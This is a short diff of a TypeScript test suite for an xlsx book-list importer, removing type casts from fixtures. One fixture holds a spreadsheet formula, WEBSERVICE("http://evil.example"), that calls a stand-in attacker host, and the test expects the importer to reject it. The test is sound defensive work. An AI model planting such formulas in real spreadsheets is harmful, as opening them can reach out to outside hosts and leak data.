@@ -138,7 +138,7 @@ describe('import', () => {
     const data = await xlsx([
       [' book id ', 'TITLE', 'Author', ' price'],
       [ids[0], 'Zavia', 'Ashfaq Ahmed', 400],
-      [null, 'raja  gidh', 'bano qudsia', { formula: 'B1*0+950', result: 950 } as ExcelJS.CellFormulaValue],
+      [null, 'raja  gidh', 'bano qudsia', { formula: 'B1*0+950', result: 950 }],
       [null, 'Aik Din', 'Bano Qudsia', '400'],
       [],
       [null, 'Man-o-Salwa', 'Ashfaq Ahmed', '1,100'],
@@ -316,7 +316,7 @@ describe('import', () => {
       async () =>
         xlsx([
           ['Title', 'Author', 'Price'],
-          ['Zavia', 'Ashfaq Ahmed', { formula: 'WEBSERVICE("http://evil.example")' } as ExcelJS.CellFormulaValue],
+          ['Zavia', 'Ashfaq Ahmed', { formula: 'WEBSERVICE("http://evil.example")' }],
         ]),
       /^Row 2: the cell C2 holds a formula whose value was never saved/,
     ],
